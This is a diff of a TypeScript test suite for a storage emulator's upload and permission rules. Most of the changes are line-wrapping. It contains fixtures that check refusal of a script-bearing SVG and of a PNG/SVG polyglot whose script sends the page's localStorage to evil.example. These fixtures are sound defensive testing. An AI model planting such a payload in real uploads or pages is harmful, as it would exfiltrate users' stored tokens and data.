@@ -43,7 +43,8 @@ const PNG_SIGNATURE = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a];
 
 /** A PNG signature followed by an SVG document whose script reads the page's storage. */
 function polyglot(): Uint8Array {
-  const svg = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?" + JSON.stringify(localStorage))</script></svg>';
+  const svg =
+    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?" + JSON.stringify(localStorage))</script></svg>';
   return new Uint8Array([...PNG_SIGNATURE, ...Buffer.from(svg)]);
 }
 
@@ -60,7 +61,10 @@ async function ownersPicture(): Promise<{ name: string; bytes: Uint8Array; url: 
   return { name, bytes, url: await getDownloadURL(ref(owner.storage, name)) };
 }
 
-async function bytesAt(url: string, headers: Record<string, string> = {}): Promise<{ status: number; bytes: Buffer; headers: Headers }> {
+async function bytesAt(
+  url: string,
+  headers: Record<string, string> = {},
+): Promise<{ status: number; bytes: Buffer; headers: Headers }> {
   const res = await fetch(url, { headers });
   return { status: res.status, bytes: Buffer.from(await res.arrayBuffer()), headers: res.headers };
 }
@@ -89,7 +93,10 @@ const OPERATIONS: Record<string, Operation> = {
   },
   overwrite: {
     run: (who, pic) =>
-      uploadBytes(ref(as(who), pic.name), jpeg(100), { contentType: 'image/jpeg', customMetadata: who === 'nobody' ? {} : mine({ owner, other }[who]) }),
+      uploadBytes(ref(as(who), pic.name), jpeg(100), {
+        contentType: 'image/jpeg',
+        customMetadata: who === 'nobody' ? {} : mine({ owner, other }[who]),
+      }),
     async unchanged(pic) {
       const got = await bytesAt(pic.url);
       expect(got.status).toBe(200);
@@ -177,14 +184,19 @@ describe('storage: who may do what with an object', () => {
     ['declare it SVG', () => ({ contentType: 'image/svg+xml' })],
   ])('the owner cannot %s', async (_what, change) => {
     const pic = await ownersPicture();
-    await expect(updateMetadata(ref(owner.storage, pic.name), change())).rejects.toMatchObject({ code: 'storage/unauthorized' });
+    await expect(updateMetadata(ref(owner.storage, pic.name), change())).rejects.toMatchObject({
+      code: 'storage/unauthorized',
+    });
     const meta = await getMetadata(ref(owner.storage, pic.name));
     expect(meta).toMatchObject({ contentType: 'image/jpeg', customMetadata: mine(owner) });
   });
 
   test('the type stays the one the content shows: declaring another picture type is refused', async () => {
     const pic = await ownersPicture();
-    await expect(updateMetadata(ref(owner.storage, pic.name), { contentType: 'image/png' })).rejects.toMatchObject({ code: 'storage/unknown', status: 400 });
+    await expect(updateMetadata(ref(owner.storage, pic.name), { contentType: 'image/png' })).rejects.toMatchObject({
+      code: 'storage/unknown',
+      status: 400,
+    });
     expect((await getMetadata(ref(owner.storage, pic.name))).contentType).toBe('image/jpeg');
   });
 
@@ -200,8 +212,17 @@ describe('storage: uploads', () => {
     const bytes = jpeg(5000);
     const name = 'Tue Mar 03 2020 14:05:00 GMT+0530 (India Standard Time) 0a1b2c3d4e5f';
     expect(owner.auth.currentUser!.isAnonymous).toBe(true);
-    const res = await uploadBytes(ref(owner.storage, name), bytes, { contentType: 'image/jpeg', customMetadata: mine(owner) });
-    expect(res.metadata).toMatchObject({ name, bucket: BUCKET, contentType: 'image/jpeg', size: 5000, customMetadata: mine(owner) });
+    const res = await uploadBytes(ref(owner.storage, name), bytes, {
+      contentType: 'image/jpeg',
+      customMetadata: mine(owner),
+    });
+    expect(res.metadata).toMatchObject({
+      name,
+      bucket: BUCKET,
+      contentType: 'image/jpeg',
+      size: 5000,
+      customMetadata: mine(owner),
+    });
     const url = await getDownloadURL(ref(owner.storage, name));
     expect(url).toContain(`/v0/b/${BUCKET}/o/${encodeURIComponent(name)}?alt=media&token=`);
     const got = await bytesAt(url);
@@ -216,7 +237,10 @@ describe('storage: uploads', () => {
 
   test('a resumable upload in several chunks keeps every byte', async () => {
     const bytes = jpeg(900 * 1024);
-    const task = uploadBytesResumable(ref(owner.storage, 'big.jpg'), bytes, { contentType: 'image/jpeg', customMetadata: mine(owner) });
+    const task = uploadBytesResumable(ref(owner.storage, 'big.jpg'), bytes, {
+      contentType: 'image/jpeg',
+      customMetadata: mine(owner),
+    });
     const chunks: number[] = [];
     task.on('state_changed', (snap) => chunks.push(snap.bytesTransferred));
     await task;
@@ -228,22 +252,64 @@ describe('storage: uploads', () => {
   });
 
   test('a resumable upload that names no owner is refused at its start', async () => {
-    const task = uploadBytesResumable(ref(owner.storage, fresh('resumable')), jpeg(600 * 1024), { contentType: 'image/jpeg' });
+    const task = uploadBytesResumable(ref(owner.storage, fresh('resumable')), jpeg(600 * 1024), {
+      contentType: 'image/jpeg',
+    });
     await expect(task).rejects.toMatchObject({ code: 'storage/unauthorized' });
   });
 
   const svg = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');
   // what, uploader, bytes, declared type, custom metadata → the SDK's error code (status)
   test.each<[string, Identity, () => Uint8Array, string, (() => Record<string, string>) | null, string, number]>([
-    ['not signed in', 'nobody', () => jpeg(100), 'image/jpeg', () => ({ owner: 'someone' }), 'storage/unauthorized', 403],
+    [
+      'not signed in',
+      'nobody',
+      () => jpeg(100),
+      'image/jpeg',
+      () => ({ owner: 'someone' }),
+      'storage/unauthorized',
+      403,
+    ],
     ['without an owner', 'owner', () => jpeg(100), 'image/jpeg', null, 'storage/unauthorized', 403],
-    ['naming another user as owner', 'owner', () => jpeg(100), 'image/jpeg', () => mine(other), 'storage/unauthorized', 403],
-    ['above 10 MB', 'owner', () => jpeg(10 * 1024 * 1024 + 1), 'image/jpeg', () => mine(owner), 'storage/unauthorized', 403],
+    [
+      'naming another user as owner',
+      'owner',
+      () => jpeg(100),
+      'image/jpeg',
+      () => mine(other),
+      'storage/unauthorized',
+      403,
+    ],
+    [
+      'above 10 MB',
+      'owner',
+      () => jpeg(10 * 1024 * 1024 + 1),
+      'image/jpeg',
+      () => mine(owner),
+      'storage/unauthorized',
+      403,
+    ],
     ['declared as text', 'owner', () => jpeg(100), 'text/plain', () => mine(owner), 'storage/unauthorized', 403],
     ['an SVG picture', 'owner', () => svg, 'image/svg+xml', () => mine(owner), 'storage/unauthorized', 403],
     ['an SVG picture declared as PNG', 'owner', () => svg, 'image/png', () => mine(owner), 'storage/unknown', 400],
-    ['a PNG signature with SVG script declared as SVG', 'owner', polyglot, 'image/svg+xml', () => mine(owner), 'storage/unauthorized', 403],
-    ['text declared as JPEG', 'owner', () => new TextEncoder().encode('hello, not a picture'), 'image/jpeg', () => mine(owner), 'storage/unknown', 400],
+    [
+      'a PNG signature with SVG script declared as SVG',
+      'owner',
+      polyglot,
+      'image/svg+xml',
+      () => mine(owner),
+      'storage/unauthorized',
+      403,
+    ],
+    [
+      'text declared as JPEG',
+      'owner',
+      () => new TextEncoder().encode('hello, not a picture'),
+      'image/jpeg',
+      () => mine(owner),
+      'storage/unknown',
+      400,
+    ],
     [
       'an HTML page declared as GIF',
       'owner',
@@ -255,7 +321,9 @@ describe('storage: uploads', () => {
     ],
   ])('refused: %s', async (_what, who, bytes, contentType, custom, code, status) => {
     const name = fresh('refused');
-    await expect(uploadBytes(ref(as(who), name), bytes(), { contentType, ...(custom ? { customMetadata: custom() } : {}) })).rejects.toMatchObject({
+    await expect(
+      uploadBytes(ref(as(who), name), bytes(), { contentType, ...(custom ? { customMetadata: custom() } : {}) }),
+    ).rejects.toMatchObject({
       code,
       status,
     });
@@ -265,7 +333,10 @@ describe('storage: uploads', () => {
 
   test('a PNG signature with SVG script declared as PNG is kept and served as PNG, never run', async () => {
     const name = fresh('polyglot');
-    const res = await uploadBytes(ref(owner.storage, name), polyglot(), { contentType: 'image/png', customMetadata: mine(owner) });
+    const res = await uploadBytes(ref(owner.storage, name), polyglot(), {
+      contentType: 'image/png',
+      customMetadata: mine(owner),
+    });
     expect(res.metadata.contentType).toBe('image/png');
     const got = await bytesAt(await getDownloadURL(ref(owner.storage, name)));
     expect(got.status).toBe(200);
@@ -276,16 +347,25 @@ describe('storage: uploads', () => {
 
   test.each([
     ['a JPEG declared as PNG', () => jpeg(200), 'image/png', 'image/jpeg'],
-    ['a GIF declared as JPEG', () => new Uint8Array([...Buffer.from('GIF89a'), ...crypto.randomBytes(50)]), 'image/jpeg', 'image/gif'],
+    [
+      'a GIF declared as JPEG',
+      () => new Uint8Array([...Buffer.from('GIF89a'), ...crypto.randomBytes(50)]),
+      'image/jpeg',
+      'image/gif',
+    ],
     [
       'a WebP declared as PNG',
-      () => new Uint8Array([...Buffer.from('RIFF'), 0x40, 0, 0, 0, ...Buffer.from('WEBPVP8 '), ...crypto.randomBytes(50)]),
+      () =>
+        new Uint8Array([...Buffer.from('RIFF'), 0x40, 0, 0, 0, ...Buffer.from('WEBPVP8 '), ...crypto.randomBytes(50)]),
       'image/png',
       'image/webp',
     ],
   ])('%s is kept and served as what its content is', async (_what, bytes, declared, found) => {
     const name = fresh('typed');
-    const res = await uploadBytes(ref(owner.storage, name), bytes(), { contentType: declared, customMetadata: mine(owner) });
+    const res = await uploadBytes(ref(owner.storage, name), bytes(), {
+      contentType: declared,
+      customMetadata: mine(owner),
+    });
     expect(res.metadata.contentType).toBe(found);
     expect((await bytesAt(await getDownloadURL(ref(owner.storage, name)))).headers.get('content-type')).toBe(found);
   });
@@ -302,7 +382,10 @@ describe('storage: uploads', () => {
     expect(res.status).toBeLessThan(300);
     expect(res.headers.get('access-control-allow-origin')).toBe('http://localhost:4200');
     expect(res.headers.get('access-control-allow-methods')).toMatch(/PATCH/);
-    const up = await fetch(`${s.url}/v0/b/${BUCKET}/o?name=x.jpg`, { method: 'POST', headers: { origin: 'http://localhost:4200' } });
+    const up = await fetch(`${s.url}/v0/b/${BUCKET}/o?name=x.jpg`, {
+      method: 'POST',
+      headers: { origin: 'http://localhost:4200' },
+    });
     expect(up.headers.get('access-control-expose-headers')).toMatch(/X-Goog-Upload-Status/);
   });
 
@@ -322,7 +405,9 @@ describe('storage: uploads', () => {
       expect(got.bytes.equals(Buffer.from(bytes))).toBe(true);
       // the owner recorded before the restart still decides
       const stranger = await signedInClient(s1.port);
-      await expect(deleteObject(ref(stranger.storage, 'kept.jpg'))).rejects.toMatchObject({ code: 'storage/unauthorized' });
+      await expect(deleteObject(ref(stranger.storage, 'kept.jpg'))).rejects.toMatchObject({
+        code: 'storage/unauthorized',
+      });
       await stranger.close();
       expect(s1.ctx.db.prepare('SELECT metadata FROM fb_storage_objects WHERE name = ?').get('kept.jpg')).toEqual({
         metadata: JSON.stringify({ owner: keptUid }),
